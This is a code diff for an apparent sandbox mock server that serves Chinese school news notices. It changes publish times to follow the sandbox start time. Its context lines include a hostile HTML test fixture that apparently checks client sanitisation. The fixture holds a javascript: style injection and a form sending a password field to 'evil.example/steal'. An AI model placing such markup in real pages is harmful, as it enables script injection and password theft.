@@ -114,7 +114,8 @@ export const HOSTILE_BODY =
   '<p style="background:url(javascript:alert(1))">样式注入</p>' +
   '<form action="https://evil.example/steal"><input name="pwd"></form>'
 
-function newsRows(now: number, hostile: boolean, broken: boolean): NewsRow[] {
+/** The notices, published on the days before `t` (the world's start). */
+function newsRows(t: number, hostile: boolean, broken: boolean): NewsRow[] {
   const titles = [
     '关于开展2024年实验室安全月活动的通知',
     '期末考试安排及考场纪律要求',
@@ -135,7 +136,7 @@ function newsRows(now: number, hostile: boolean, broken: boolean): NewsRow[] {
       news_id: id,
       news_title: title,
       news_big_img: broken ? BROKEN_PICTURE : i % 3 === 2 ? '' : mediaUrl(`news-${id}`, title.slice(0, 12)),
-      news_publish_time: id === 4 ? 0 : now - i * DAY,
+      news_publish_time: id === 4 ? 0 : t - i * DAY,
       body:
         id === 1
           ? hostile
@@ -306,7 +307,7 @@ export function registerContestRoutes(api: Hono, state: SandboxState): void {
   const signedIn = (c: Context) => state.data.exam.tokens[tokenOf(c)] !== undefined
   const hostile = () => fixtureOn(state, HOSTILE_FIXTURE)
   const broken = () => fixtureOn(state, BROKEN_PICTURES_FIXTURE)
-  const news = () => newsRows(now(), hostile(), broken())
+  const news = () => newsRows(state.data.startedAt, hostile(), broken())
   const allContests = () => {
     store(state)
     return contests(state.data.startedAt, broken(), hostile())
